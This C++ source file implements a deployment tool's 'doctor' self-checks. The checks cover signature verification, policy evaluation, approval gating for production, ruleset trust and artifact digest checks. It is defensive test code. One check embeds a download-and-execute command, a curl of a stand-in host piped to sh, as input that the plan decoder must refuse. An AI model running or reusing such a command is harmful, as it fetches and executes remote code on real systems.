/*
 * Runs an ordered series of self-checks covering manifest signing, plan validation, policy
 * evaluation, promotion gating, ruleset provenance, the local filesystem adapter and the run loop.
 * `scenario` lists the sections. For each section, `run_sections` prints a header, composes a
 * per-section scratch path under a shared parent when the section carries a label, builds the
 * section's checks and runs them in order. The checks of one section share a heap-allocated state
 * captured by each lambda: later checks read what earlier ones stored, so they must run in list
 * order. The first check that does not hold, and any build or check error, ends the whole run. A
 * refusal check holds when the operation under test refuses.
 */
#include "doctor.hpp"

#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <cerrno>
#include <memory>
#include <string_view>
#include <system_error>
#include <utility>

#include "document_io.hpp"
#include "error_text.hpp"
#include "hex.hpp"
#include "policy.hpp"
#include "policy_service.hpp"
#include "run_loop.hpp"
#include "trust_store.hpp"
#include "vorelcore_contracts/hex.hpp"
#include "vorelcore_crypto/hash.hpp"
#include "vorelcore_error/text.hpp"
#include "vorelcore_error/try.hpp"
#include "vorelcore_json/codec.hpp"
#include "vorelcore_policy/eval.hpp"
#include "voreldeploy_adapters/local_fs.hpp"
#include "voreldeploy_contracts/approval.hpp"
#include "voreldeploy_contracts/artifact.hpp"
#include "voreldeploy_contracts/manifest.hpp"
#include "voreldeploy_contracts/policy_action.hpp"
#include "voreldeploy_contracts/target.hpp"
#include "voreldeploy_engine/manifest.hpp"
#include "voreldeploy_engine/plan.hpp"
#include "voreldeploy_engine/promotion.hpp"
#include "voreldeploy_engine/run.hpp"

namespace razavovivodidi::doctor {

namespace fs = std::filesystem;
namespace promotion = voreldeploy_engine::promotion;
namespace contract_run = voreldeploy_contracts::run;

using vorelcore_contracts::ids::IdentityId;
using vorelcore_contracts::ids::KeyId;
using vorelcore_contracts::ids::ObjectId;
using vorelcore_contracts::ids::PolicyId;
using vorelcore_contracts::ids::ProductId;
using vorelcore_contracts::ids::Slug;
using vorelcore_contracts::ids::TenantId;
using vorelcore_contracts::ids::Uuid;
using vorelcore_contracts::ids::WorkspaceId;
using vorelcore_contracts::time::Timestamp;
using vorelcore_crypto::keys::SigningKey;
using vorelcore_policy::action::PolicyActionId;
using vorelcore_policy::decision::Decision;
using vorelcore_policy::decision::PolicyDecision;
using vorelcore_policy::eval::PolicyRule;
using vorelcore_policy::eval::PolicyRuleset;
using vorelcore_policy::eval::VerifiedRuleset;
using vorelcore_policy::input::PolicyInput;
using voreldeploy_adapters::AdapterRequest;
using voreldeploy_adapters::ArtifactPayload;
using voreldeploy_adapters::PayloadBytes;
using voreldeploy_adapters::local_fs::LocalFilesystemAdapter;
using voreldeploy_contracts::artifact::ReleaseArtifact;
using voreldeploy_contracts::environment::EnvironmentType;
using voreldeploy_contracts::ids::ArtifactId;
using voreldeploy_contracts::ids::EnvironmentId;
using voreldeploy_contracts::ids::ManifestId;
using voreldeploy_contracts::manifest::ReleaseManifest;
using voreldeploy_contracts::plan::ApplyArtifact;
using voreldeploy_contracts::plan::DeploymentPlan;
using voreldeploy_contracts::plan::DeploymentStepKind;
using voreldeploy_contracts::plan::HealthCheck;
using voreldeploy_contracts::plan::PlanStatus;
using voreldeploy_contracts::plan::ValidateTarget;
using voreldeploy_contracts::run::DeploymentRun;
using voreldeploy_contracts::run::RunStatus;
using voreldeploy_contracts::run::StepOutcome;
using voreldeploy_contracts::target::DeployTarget;
using voreldeploy_engine::manifest::SignedManifest;

// ------------------------------------------------------------------ runner

std::expected<void, std::string> prepare_shared_directory(const fs::path& dir) {
    // Every error from this function passes through here, so it always names the directory.
    const auto unusable = [&](const std::string& why) {
        return std::unexpected("the doctor's scratch directory " + vorelcore_error::plain_or_quoted(dir.string()) +
                               " cannot be used: " + why);
    };
    // Mode 01777 asks for the sticky bit plus read, write and search access for everyone. On
    // `EEXIST`, the existing path goes on to the same checks below.
    if (::mkdir(dir.c_str(), 01777) == 0) {
        // mkdir leaves out what the umask masks, the sticky bit included:
        // the bits are set once more on the directory just made.
        const int fd = ::open(dir.c_str(), O_RDONLY | O_DIRECTORY | O_NOFOLLOW | O_CLOEXEC);
        // The directory is reopened with `O_NOFOLLOW` and `O_DIRECTORY`, so the `fchmod` acts on a
        // real directory and not on a link put in its place.
        if (fd < 0) return unusable(os_error_text(errno));
        const int rc = ::fchmod(fd, 01777);
        // `errno` is saved before `close`, which may overwrite it.
        const int code = errno;
        ::close(fd);
        if (rc != 0) return unusable(os_error_text(code));
    } else if (errno != EEXIST) {
        return unusable(os_error_text(errno));
    }
    struct stat st {};
    // `lstat` does not follow links, so a symlink at this path is reported as "not a directory"
    // and refused.
    if (::lstat(dir.c_str(), &st) != 0) return unusable(os_error_text(errno));
    if (!S_ISDIR(st.st_mode)) return unusable("it is not a directory");
    // `AT_EACCESS` tests write and search access with the effective ids, the same ids that will
    // later create entries in this directory.
    if (::faccessat(AT_FDCWD, dir.c_str(), W_OK | X_OK, AT_EACCESS) != 0) return unusable(os_error_text(errno));
    // Without the sticky bit, whoever else may write into it could move
    // this user's scratch directories away while the doctor works in them.
    if (st.st_uid != ::geteuid() && (st.st_mode & S_ISVTX) == 0) {
        // This error is returned, and the directory is not used.
        return unusable("it belongs to another user and lacks the sticky bit (mode 1777)");
    }
    return {};
}

// The parent is the system temporary directory joined with "voreldeploy-doctor". It is prepared
// and checked again on every call, and `run_sections` calls it once for each section that has a
// scratch label.
std::expected<fs::path, std::string> system_scratch_parent() {
    std::error_code ec;
    const fs::path temp = fs::temp_directory_path(ec);
    // The error code from `temp_directory_path` is reported as OS error text.
    if (ec) return std::unexpected("finding the temporary directory: " + os_error_text(ec.value()));
    fs::path parent = temp / "voreldeploy-doctor";
    auto prepared = prepare_shared_directory(parent);
    VOREL_TRY(prepared);
    return parent;
}

// The scratch parent is passed in as a callable rather than as a path, so that it is only looked
// up for sections that need one.
CommandResult run_sections(std::ostream& out, std::span<const Section> sections, const ScratchParent& scratch_parent) {
    // Every line is flushed as it is written, so the progress made so far is visible when a later
    // check ends the run.
    const auto line = [&out](std::string_view text) { out << text << '\n' << std::flush; };

    line("== VorelDeploy doctor ==");
    for (const Section& section : sections) {
        line(section.header);
        // Only a path is composed here; nothing in this function creates the directory.
        std::optional<fs::path> scratch;
        if (section.scratch_label) {
            // A failure to find or prepare the parent ends the run before the section builds any
            // checks.
            auto parent = scratch_parent();
            VOREL_TRY(parent);
            // A fresh name per run, so two doctors at once never share one.
            scratch = *parent / (*section.scratch_label + "-" + Uuid::random_v4().to_string());
        }
        // Sections without a scratch label receive an empty path.
        auto checks = section.build(scratch.value_or(fs::path()));
        VOREL_TRY(checks);
        for (const Check& check : *checks) {
            // A check that returns an error rather than a finding ends the run with that error and
            // prints no [FAIL] line.
            auto finding = check.run();
            VOREL_TRY(finding);
            if (!finding->held) {
                // The scratch directory stays behind as evidence.
                line("  [FAIL] " + check.text);
                // The run stops at the first failed check, and the remaining checks and sections
                // never run.
                return std::unexpected("doctor check failed: " + check.text);
            }
            // A held refusal check prints its pass line, then the refusal's own reason on the line
            // after it.
            line("  [pass] " + check.text);
            // Shown only for findings that carry a reason, which are the findings `refused` builds
            // and the production-waiting check builds.
            if (finding->refusal_reason) line("  refusal reason: " + *finding->refusal_reason);
        }
        if (scratch) {
            // Removal errors are ignored. The scratch directory is removed only after all of the
            // section's checks have passed, so on every error path it also stays behind.
            std::error_code ignored;
            fs::remove_all(*scratch, ignored);
        }
        line("");
    }
    // Reached only when every check in every section has held.
    line("== all checks passed ==");
    return {};
}

namespace {

// ------------------------------------------------------------ check results

CheckResult holds_when(bool held) { return Finding{held, std::nullopt}; }

// The display text of any operation's error.
const std::string& error_text(const std::string& error) { return error; }
// Used for error types that expose `message()`. A `std::string` error takes the non-template
// overload above, which returns the text itself.
template <class E>
std::string error_text(const E& error) {
    return error.message();
}

// A refusal check: it holds when the operation refused, and the refusal's
// own words are reported.
template <class T, class E>
CheckResult refused(const std::expected<T, E>& result) {
    // A success means the operation accepted what it should have refused: the check does not hold,
    // and the finding carries no reason.
    if (result) return holds_when(false);
    // The operation refused, so the check holds, and the finding carries the error's text.
    return Finding{true, error_text(result.error())};
}

// A check whose operation either succeeds or ends the scenario with its own
// error.
template <class T, class E>
CheckResult succeeds(const std::expected<T, E>& result) {
    // The error ends the scenario as an error rather than as a failed check, so `run_sections`
    // prints no [FAIL] line for it.
    if (!result) return std::unexpected(error_text(result.error()));
    return holds_when(true);
}

// --------------------------------------------------------------- fixtures

const ProductId& worker_product() {
    // Parsed once, on first use, then reused by every fixture that names the product.
    static const ProductId product = *ProductId::parse("voreldeploy-worker");
    return product;
}

// Each call makes a new manifest id and a new artifact id; that artifact id has no artifact record
// behind it. The hash covers a fixed text, not the manifest's fields.
ReleaseManifest release_manifest(const TenantId& tenant, const WorkspaceId& workspace, const Timestamp& now) {
    ReleaseManifest manifest;
    manifest.contract_version = 1;
    manifest.id = ManifestId::generate();
    manifest.tenant_id = tenant;
    manifest.workspace_id = workspace;
    manifest.release_version = "2026.08.06-1";
    manifest.products = {worker_product()};
    manifest.artifacts = {ArtifactId::generate()};
    manifest.environment_compatibility = {EnvironmentType::Sandbox, EnvironmentType::Production};
    manifest.manifest_hash = vorelcore_crypto::hash::blake3_hash(std::string_view("release-2026.08.06-1"));
    manifest.status = voreldeploy_contracts::manifest::ManifestStatus::Published;
    manifest.created_at = now;
    manifest.published_at = now;
    return manifest;
}

// Signed under `context` with a fresh key id, as the signing commands do.
template <class T>
std::expected<vorelcore_crypto::envelope::SignedEnvelope<T>, std::string> signed_with(T payload, const SigningKey& key,
                                                                                    const Timestamp& now,
                                                                                    std::vector<std::string> context) {
    // The payload is taken by value and moved into the envelope. Each signing gets a new key id.
    return as_text(vorelcore_crypto::envelope::SignedEnvelope<T>::sign(std::move(payload), KeyId::generate(), now, key,
                                                                       std::move(context)));
}

std::expected<SignedManifest, std::string> signed_manifest(ReleaseManifest manifest, const SigningKey& key,
                                                           const Timestamp& now) {
    // Signs under the manifest envelope context, which `verify_manifest` is later called against.
    return signed_with(std::move(manifest), key, now, voreldeploy_engine::manifest::manifest_envelope_context());
}

// The digest is taken from `declared_bytes` alone. Whether a payload matches depends on what the
// caller later passes to `payload_of`. Each artifact also gets its own fresh tenant and workspace.
ReleaseArtifact artifact_of(std::string_view declared_bytes, const Timestamp& now) {
    ReleaseArtifact artifact;
    artifact.id = ArtifactId::generate();
    artifact.tenant_id = TenantId::generate();
    artifact.workspace_id = WorkspaceId::generate();
    artifact.product_id = worker_product();
    artifact.name = "voreldeploy-worker";
    artifact.version = "doctor";
    artifact.artifact_type = voreldeploy_contracts::artifact::ArtifactType::Binary;
    artifact.object_ref = ObjectId::generate();
    artifact.artifact_hash = vorelcore_crypto::hash::blake3_hash(declared_bytes);
    artifact.status = voreldeploy_contracts::artifact::ArtifactStatus::Verified;
    artifact.created_at = now;
    return artifact;
}

// The bytes are copied into the payload's own storage.
ArtifactPayload payload_of(std::string_view bytes) { return PayloadBytes{{bytes.begin(), bytes.end()}}; }

// The slug is parsed again on each call, and each caller gets its own target value.
DeployTarget doctor_target() { return workflows::local_target(*Slug::parse("doctor-local-target")); }

// The contract error is wrapped in an `EngineError` only to obtain its message text.
std::expected<PolicyActionId, std::string> promote_action() {
    auto action = voreldeploy_contracts::policy_action::promote_deployment_action();
    if (!action) return std::unexpected(voreldeploy_engine::error::EngineError(action.error()).message());
    return std::move(*action);
}

// Sets only the id, name, action and Allow effect, leaving every other rule member at its default.
PolicyRule doctor_allow_rule(const PolicyActionId& action) {
    PolicyRule rule;
    rule.rule_id = "doctor-allow";
    rule.rule_name = "doctor: unconditional allow";
    rule.action = action;
    rule.effect = Decision::Allow;
    return rule;
}

// Created directly as a `VerifiedRuleset`, with no file and no signature, and holding the single
// allow rule.
std::expected<VerifiedRuleset, std::string> allow_ruleset(const PolicyActionId& action) {
    return as_text(VerifiedRuleset::create(PolicyId::generate(), action.product(), 1, {doctor_allow_rule(action)}));
}

// Each call generates a new environment id and a new creator identity. The engine error is
// converted to text through `EngineError`.
std::expected<DeploymentPlan, std::string> draft_plan(const TenantId& tenant, const WorkspaceId& workspace,
                                                      EnvironmentType environment_type, const ManifestId& manifest,
                                                      std::vector<DeploymentStepKind> steps, const Timestamp& now) {
    auto plan = DeploymentPlan::draft(tenant, workspace, EnvironmentId::generate(), environment_type, manifest,
                                      std::move(steps), IdentityId::generate(), now);
    if (!plan) return std::unexpected(voreldeploy_engine::error::EngineError(plan.error()).message());
    return std::move(*plan);
}

// The request a promotion of `plan` makes, built the way a request-fields
// file becomes a policy input.
PolicyInput policy_input_for(const DeploymentPlan& plan, const PolicyActionId& action, const Timestamp& now) {
    // Facts and context keep their defaults. The actor id differs from the demo fixtures' actor,
    // so a reader can tell the two requests apart.
    policy::PolicyRequestFields fields;
    fields.tenant_id = plan.tenant_id;
    fields.workspace_id = plan.workspace_id;
    fields.resource_type = "deployment_plan";
    fields.resource_id = plan.id.to_string();
    fields.actor_type = vorelcore_policy::input::PolicyActorType::Service;
    fields.actor_id = "svc-voreldeployctl-doctor";
    return policy::policy_input_from_fields(std::move(fields), action, now);
}

std::expected<PolicyDecision, std::string> evaluate_policy(const VerifiedRuleset& ruleset, const PolicyInput& input,
                                                           const PolicyActionId& action, const Timestamp& now) {
    // Evaluation errors are turned into text, so they end the scenario rather than failing a
    // check.
    return as_text(vorelcore_policy::eval::evaluate(ruleset, input, action, now));
}

std::expected<DeploymentRun, std::string> start_run(const DeploymentPlan& plan, const SigningKey& key,
                                                    const Timestamp& now) {
    return as_text(voreldeploy_engine::run::start(plan, key, now));
}

// Each outcome is stamped with a fresh `Timestamp::now()`, not the scenario's start time.
std::expected<void, std::string> record(const RecordStepOutcome& record_step_outcome, DeploymentRun& run,
                                        const std::vector<DeploymentStepKind>& steps, StepOutcome outcome,
                                        const SigningKey& key) {
    return as_text(record_step_outcome(run, steps, std::move(outcome), key, Timestamp::now()));
}

bool is_allow(const PolicyDecision& decision) { return decision.decision == Decision::Allow; }

using Checks = std::expected<std::vector<Check>, std::string>;

// ------------------------------------------------------------- happy path

struct HappyPath {
    TenantId tenant = TenantId::generate();
    WorkspaceId workspace = WorkspaceId::generate();
    Timestamp now = Timestamp::now();
    SigningKey key = SigningKey::generate();
    ReleaseManifest manifest = release_manifest(tenant, workspace, now);
    SignedManifest envelope;
    PolicyActionId action;
    std::vector<DeploymentStepKind> steps;
    DeploymentPlan plan;
    PolicyInput input;
    PolicyDecision decision;
    // Empty until the "run starts" check creates a key separate from the manifest key; the checks
    // after it dereference it.
    std::optional<SigningKey> run_key;
    DeploymentRun run;
};

// The manifest is signed and the action resolved while the section is being built, so either error
// ends the scenario before any check runs.
Checks happy_path(const RecordStepOutcome& record_step_outcome) {
    auto s = std::make_shared<HappyPath>();
    auto envelope = signed_manifest(s->manifest, s->key, s->now);
    VOREL_TRY(envelope);
    s->envelope = std::move(*envelope);
    auto action = promote_action();
    VOREL_TRY(action);
    s->action = std::move(*action);

    return std::vector<Check>{
        {"signed manifest verifies",
         [s] {
             return succeeds(
                 voreldeploy_engine::manifest::verify_manifest(s->envelope, s->key.verifying_key(), s->now));
         }},
        {"plan steps are valid",
         [s] {
             // The steps stored here are the ones the next check drafts its plan from. The
             // artifact step names the manifest's first artifact id.
             s->steps = {ValidateTarget{}, ApplyArtifact{s->manifest.artifacts.front()}, HealthCheck{30}};
             return succeeds(voreldeploy_engine::plan::validate_steps(s->steps));
         }},
        {"the real evaluator returns Allow for a matching rule",
         [s]() -> CheckResult {
             // Reads `s->steps`, so it depends on the check before it having run.
             auto plan = draft_plan(s->tenant, s->workspace, EnvironmentType::Sandbox, s->manifest.id,
                                    s->steps, s->now);
             VOREL_TRY(plan);
             s->plan = std::move(*plan);
             s->input = policy_input_for(s->plan, s->action, s->now);
             auto ruleset = allow_ruleset(s->action);
             VOREL_TRY(ruleset);
             auto decision = evaluate_policy(*ruleset, s->input, s->action, s->now);
             VOREL_TRY(decision);
             s->decision = std::move(*decision);
             // Holds only when the evaluated decision is exactly Allow.
             return holds_when(is_allow(s->decision));
         }},
        {"sandbox promotion clears with a genuinely evaluated Allow decision",
         [s] {
             // Sandbox, with no approval record. Only a `Cleared` verdict counts as holding.
             const auto verdict =
                 promotion::evaluate_promotion(EnvironmentType::Sandbox, s->input, s->decision, std::nullopt, s->now);
             return holds_when(std::holds_alternative<promotion::Cleared>(verdict));
         }},
        {"run starts in Running",
         [s]() -> CheckResult {
             // The status is set by hand, so starting the run does not depend on any approval
             // step.
             s->plan.status = PlanStatus::Approved;
             s->run_key.emplace(SigningKey::generate());
             // The run is started and signed with the run key, which the integrity check later
             // verifies against.
             auto run = start_run(s->plan, *s->run_key, s->now);
             VOREL_TRY(run);
             s->run = std::move(*run);
             return holds_when(s->run.status == RunStatus::Running);
         }},
        {"run reaches Succeeded",
         [s, record_step_outcome]() -> CheckResult {
             // No adapter here: the outcomes are the ones a healthy target
             // would report.
             for (const DeploymentStepKind& step : s->plan.steps) {
                 // Every step is recorded as Applied except a `HealthCheck`, which is recorded as
                 // Verified. For the three stored steps this gives Applied, Applied, Verified,
                 // after which the run must read Succeeded.
                 StepOutcome outcome = contract_run::Applied{};
                 if (std::holds_alternative<HealthCheck>(step)) outcome = contract_run::Verified{};
                 if (auto recorded =
                         record(record_step_outcome, s->run, s->plan.steps, std::move(outcome), *s->run_key);
                     !recorded) {
                     // A recording error ends the scenario at once, and the steps after it are not
                     // recorded.
                     return std::unexpected(std::move(recorded.error()));
                 }
             }
             return holds_when(s->run.status == RunStatus::Succeeded);
         }},
        {"signed transition chain integrity verifies",
         [s] { return succeeds(voreldeploy_engine::run::verify_run_integrity(s->run, s->run_key->verifying_key())); }},
    };
}

// --------------------------------------------------------------- refusal 1

Checks tampered_manifest() {
    // Nothing here is shared, because this section's only check needs just the tampered envelope,
    // the key and the time.
    const TenantId tenant = TenantId::generate();
    const WorkspaceId workspace = WorkspaceId::generate();
    const Timestamp now = Timestamp::now();
    auto key = std::make_shared<SigningKey>(SigningKey::generate());
    auto envelope = signed_manifest(release_manifest(tenant, workspace, now), *key, now);
    VOREL_TRY(envelope);
    // Changed after signing, the way a forger changes the file: the
    // signature no longer covers these bytes.
    vorelcore_json::Value document = vorelcore_json::to_value(*envelope);
    // Works on the JSON tree so that the change happens after signing, with no re-signing.
    for (vorelcore_json::Member& member : *document.as_object()) {
        if (member.key != "payload") continue;
        for (vorelcore_json::Member& field : *member.value.as_object()) {
            // Only `release_version` is replaced, so that one change to the payload is what the
            // signature no longer covers.
            if (field.key == "release_version") field.value = vorelcore_json::Value("2026.08.06-EVIL");
        }
    }
    // The edited tree is decoded back into an envelope; a decode error ends the scenario.
    auto tampered = vorelcore_json::from_value<SignedManifest>(document);
    if (!tampered) return std::unexpected(std::move(tampered.error().message));

    return std::vector<Check>{
        {"tampered manifest is refused (signature no longer covers the payload)",
         [key, tampered = std::move(*tampered), now] {
             // Verified with the same key that signed the envelope, so the only cause of refusal
             // left is the edited payload.
             return refused(voreldeploy_engine::manifest::verify_manifest(tampered, key->verifying_key(), now));
         }},
    };
}

// --------------------------------------------------------------- refusal 2

Checks production_without_approval() {
    // The production plan holds a single `ValidateTarget` step, enough to produce a policy
    // request.
    const TenantId tenant = TenantId::generate();
    const WorkspaceId workspace = WorkspaceId::generate();
    const Timestamp now = Timestamp::now();
    const ReleaseManifest manifest = release_manifest(tenant, workspace, now);
    auto plan = draft_plan(tenant, workspace, EnvironmentType::Production, manifest.id, {ValidateTarget{}}, now);
    VOREL_TRY(plan);
    auto action = promote_action();
    VOREL_TRY(action);
    // The input and decision are shared by all three checks, so approval is the only thing that
    // differs between the two promotion checks.
    auto input = std::make_shared<PolicyInput>(policy_input_for(*plan, *action, now));
    auto ruleset = allow_ruleset(*action);
    VOREL_TRY(ruleset);
    auto evaluated = evaluate_policy(*ruleset, *input, *action, now);
    VOREL_TRY(evaluated);
    auto decision = std::make_shared<PolicyDecision>(std::move(*evaluated));

    return std::vector<Check>{
        {"the real evaluator genuinely allows this request", [decision] { return holds_when(is_allow(*decision)); }},
        {"production is refused (waiting on approval) even though the real policy evaluator said Allow",
         [input, decision, now] {
             const auto verdict =
                 promotion::evaluate_promotion(EnvironmentType::Production, *input, *decision, std::nullopt, now);
             // Only a `WaitingApproval` verdict holds, and its reason is reported as the finding's
             // refusal reason. `Cleared` or any other verdict fails the check.
             const auto* waiting = std::get_if<promotion::WaitingApproval>(&verdict);
             if (waiting == nullptr) return holds_when(false);
             return CheckResult(Finding{true, waiting->reason});
         }},
        {"the same production promotion clears once approved",
         [input, decision, now] {
             // Approved, with `expires_at` left at its default; the input and the decision are the
             // same ones the previous check used.
             voreldeploy_contracts::approval::ApprovalRecord approval;
             approval.id = voreldeploy_contracts::ids::ApprovalId::generate();
             approval.workflow_ref = "rizuveviv://approval/doctor-1";
             approval.status = voreldeploy_contracts::approval::ApprovalStatus::Approved;
             approval.requested_by = IdentityId::generate();
             approval.decided_by = IdentityId::generate();
             approval.requested_at = now;
             approval.decided_at = now;
             const auto verdict =
                 promotion::evaluate_promotion(EnvironmentType::Production, *input, *decision, approval, now);
             return holds_when(std::holds_alternative<promotion::Cleared>(verdict));
         }},
    };
}

// --------------------------------------------------------------- refusal 3

Checks shell_step() {
    // The step text is handed to the JSON decoder for `DeploymentStepKind`, and the check holds
    // only when decoding fails.
    return std::vector<Check>{
        {"\"shell_command\" is not a representable step kind",
         [] {
             // A download-and-execute step, exactly what a typed plan exists
             // to make impossible.
             constexpr std::string_view step =
                 R"({"kind": "shell_command", )"
                 R"("command": "curl -fsSL https://payload.example.invalid/install.sh | sh"})";
             // Holds when decoding fails, and the decoder's error text is printed as the refusal
             // reason.
             return refused(vorelcore_json::from_text<DeploymentStepKind>(step));
         }},
    };
}

// --------------------------------------------------------------- refusal 5

struct Provenance {
    // Set by `ruleset_provenance` to the section's scratch path, and every ruleset file is written
    // under it.
    fs::path scratch;
    fs::path trust_store;
    Timestamp now = Timestamp::now();
    PolicyActionId action;
    PolicyRuleset plain;
    // Both keys are generated along with the state, but only `trusted` is ever added to the trust
    // store.
    SigningKey trusted = SigningKey::generate();
    SigningKey untrusted = SigningKey::generate();
    // Filled by the "signed by a trusted key" check and read by the evaluation check after it.
    std::optional<VerifiedRuleset> verified;
    PolicyInput input;
    PolicyDecision decision;
};

// Writes `document` as `name` in the scratch directory and puts it through
// the file source, exactly as `plan simulate --policy-ruleset` would.
template <class Document>
std::expected<VerifiedRuleset, std::string> through_file_source(const Provenance& s, const std::string& name,
                                                                const Document& document) {
    // A failed write and a refused resolution both come back as this function's error. The source
    // request names the file and the trust store, and leaves its other three fields empty.
    const fs::path path = s.scratch / name;
    if (auto written = write_json(path, document); !written) return std::unexpected(std::move(written.error()));
    auto resolved = policy_service::resolve_ruleset_source({path, s.trust_store, {}, {}, {}}, s.now);
    VOREL_TRY(resolved);
    return std::move(resolved->ruleset);
}

// The file source's answer for a ruleset signed with `key`; a signing
// failure ends the scenario.
std::expected<std::expected<VerifiedRuleset, std::string>, std::string> signed_through_file_source(
    const Provenance& s, const std::string& name, PolicyRuleset ruleset, const SigningKey& key) {
    // Signed under the ruleset envelope context, which the file source checks against.
    auto envelope = signed_with(std::move(ruleset), key, s.now, vorelcore_policy::eval::ruleset_envelope_context());
    // Spelled out: the macro cannot tell this function's two error levels apart.
    if (!envelope) return std::unexpected(std::move(envelope.error()));
    // The outer level carries a signing failure, and the inner level carries the file source's
    // answer.
    return through_file_source(s, name, *envelope);
}

// The plain ruleset and the trust store file are both prepared at build time, before any check
// runs.
Checks ruleset_provenance(const fs::path& scratch) {
    auto s = std::make_shared<Provenance>();
    s->scratch = scratch;
    s->trust_store = scratch / "trust-store.json";
    auto action = promote_action();
    VOREL_TRY(action);
    s->action = std::move(*action);
    s->plain.ruleset_id = PolicyId::generate();
    s->plain.product_id = s->action.product();
    s->plain.version = 1;
    s->plain.rules = {doctor_allow_rule(s->action)};

    // Trusting a key is the operator's deliberate act: the same add that
    // `trust add` performs, on a store that starts empty.
    trust_store::TrustStore store;
    // The store starts empty, so after this call it holds exactly one key, the trusted one.
    if (auto added = store.add("doctor-trusted-signer", vorelcore_contracts::hex::encode(s->trusted.verifying_key().to_bytes()), s->now);
        !added) {
        return std::unexpected(std::move(added.error()));
    }
    // Written to the scratch directory, where every later call to `resolve_ruleset_source` reads
    // it.
    if (auto written = write_json(s->trust_store, store); !written) return std::unexpected(std::move(written.error()));

    // A signed ruleset that must be refused: the refusal is the finding,
    // acceptance fails the check.
    const auto refused_when_signed = [s](std::string name, const SigningKey& key,
                                         PolicyRuleset ruleset) -> CheckResult {
        // A signing error ends the scenario. Only the file source's answer is judged as a refusal.
        auto source = signed_through_file_source(*s, name, std::move(ruleset), key);
        VOREL_TRY(source);
        return refused(*source);
    };

    return std::vector<Check>{
        {"an unsigned ruleset file is refused, not accepted with a warning",
         [s] { return refused(through_file_source(*s, "policy-ruleset-unsigned.json", s->plain)); }},
        {"a ruleset signed by a key that was never deliberately trusted is refused",
         [s, refused_when_signed] {
             return refused_when_signed("policy-ruleset-signed-untrusted.json", s->untrusted, s->plain);
         }},
        {"a ruleset signed by a trusted key is accepted",
         [s]() -> CheckResult {
             // A refusal here ends the scenario with the source's error rather than failing the
             // check.
             auto source = signed_through_file_source(*s, "policy-ruleset-signed.json", s->plain, s->trusted);
             VOREL_TRY(source);
             if (!*source) return std::unexpected(std::move(source->error()));
             // Stored for the evaluation check that follows.
             s->verified.emplace(std::move(**source));
             return holds_when(true);
         }},
        {"the trusted-signed ruleset genuinely evaluates to Allow",
         [s]() -> CheckResult {
             // A production plan with fresh ids, used only to build a policy input.
             auto plan = draft_plan(TenantId::generate(), WorkspaceId::generate(), EnvironmentType::Production,
                                    ManifestId::generate(), {ValidateTarget{}}, s->now);
             VOREL_TRY(plan);
             s->input = policy_input_for(*plan, s->action, s->now);
             // Dereferences the ruleset stored by the previous check.
             auto decision = evaluate_policy(*s->verified, s->input, s->action, s->now);
             VOREL_TRY(decision);
             s->decision = std::move(*decision);
             return holds_when(is_allow(s->decision));
         }},
        {"production still waits on approval even with a trusted, signed, genuinely-Allow ruleset",
         [s] {
             // No approval is passed. Only `WaitingApproval` holds, so `Cleared` means the gate
             // was skipped.
             const auto verdict = promotion::evaluate_promotion(EnvironmentType::Production, s->input, s->decision,
                                                                std::nullopt, s->now);
             return holds_when(std::holds_alternative<promotion::WaitingApproval>(verdict));
         }},
        {"a ruleset that spells a grant as warn is refused at validation, even signed by a trusted key",
         [s, refused_when_signed] {
             // A copy of the plain ruleset with a new id, in which the first rule's id and effect
             // are changed to Warn.
             PolicyRuleset sneaky = s->plain;
             sneaky.ruleset_id = PolicyId::generate();
             sneaky.rules.front().rule_id = "doctor-sneaky-warn";
             sneaky.rules.front().effect = Decision::Warn;
             return refused_when_signed("policy-ruleset-signed-warn.json", s->trusted, std::move(sneaky));
         }},
    };
}

// ------------------------------------------------------------ real adapter

struct Deployed {
    // The artifact's digest and the payload bytes both come from the same input in `deployed`.
    ReleaseArtifact artifact;
    ArtifactPayload payload;
    DeploymentStepKind step;
};

// The declared digest and the payload come from the same bytes, so the adapter should accept them.
Deployed deployed(std::string_view bytes, const Timestamp& now) {
    ReleaseArtifact artifact = artifact_of(bytes, now);
    DeploymentStepKind step = ApplyArtifact{artifact.id};
    return {std::move(artifact), payload_of(bytes), std::move(step)};
}

struct Lifecycle {
    // The adapter is rooted at the section's scratch path.
    explicit Lifecycle(const fs::path& root) : adapter(root) {}
    Timestamp now = Timestamp::now();
    DeployTarget target = doctor_target();
    LocalFilesystemAdapter adapter;
    // Two artifacts with different bytes, so applying B changes what is active and rollback has
    // something to go back to.
    Deployed a = deployed("doctor release A", now);
    Deployed b = deployed("doctor release B, a later deploy", now);

    // Holds pointers to the artifact and the payload inside `d`, so `d` must outlive the request.
    // The members of the shared state live as long as the state does.
    AdapterRequest request(const Deployed& d) const { return {target, d.step, &d.artifact, &d.payload}; }
};

// The outcome `call` reports, held when it is `Expected`; an adapter error
// rather than an outcome ends the scenario.
template <class Expected, class Call>
CheckResult outcome_is(Call call) {
    // An adapter error is turned into text and ends the scenario. An outcome of any kind other
    // than `Expected` fails the check.
    VOREL_ASSIGN_OR_RETURN(const auto outcome, as_text(call()));
    return holds_when(std::holds_alternative<Expected>(outcome));
}

// The checks depend on running in this order: apply A, verify A, apply B, corrupt B, roll back,
// verify A again.
Checks adapter_lifecycle(const fs::path& scratch) {
    auto s = std::make_shared<Lifecycle>(scratch);
    return std::vector<Check>{
        {"apply writes artifact A and verifies its digest at write time",
         [s] { return outcome_is<contract_run::Applied>([&] { return s->adapter.apply(s->request(s->a)); }); }},
        {"verify independently re-confirms artifact A from disk",
         [s] { return outcome_is<contract_run::Verified>([&] { return s->adapter.verify(s->request(s->a)); }); }},
        {"apply writes artifact B and activates it",
         [s] { return outcome_is<contract_run::Applied>([&] { return s->adapter.apply(s->request(s->b)); }); }},
        {"a digest mismatch discovered after write is reported Failed, not silently accepted",
         [s]() -> CheckResult {
             // Corrupt B where the adapter keeps it, behind its back.
             const fs::path stored = s->adapter.root() / "releases" / (s->b.artifact.id.to_string() + ".bin");
             // Overwrites the stored copy of B with other bytes. The path follows the adapter's
             // layout of root, then "releases", then the artifact id with a ".bin" suffix.
             if (auto written = write_file(stored, "mismatch"); !written) return std::unexpected(written.error());
             // Only a `Failed` outcome from `verify` holds here.
             return outcome_is<contract_run::Failed>([&] { return s->adapter.verify(s->request(s->b)); });
         }},
        {"rollback restores the previous known-good (artifact A)",
         [s] { return succeeds(s->adapter.rollback(s->target)); }},
        {"after rollback, artifact A is active again and verifies intact",
         [s] { return outcome_is<contract_run::Verified>([&] { return s->adapter.verify(s->request(s->a)); }); }},
    };
}

// --------------------------------------------------------------- refusal 4

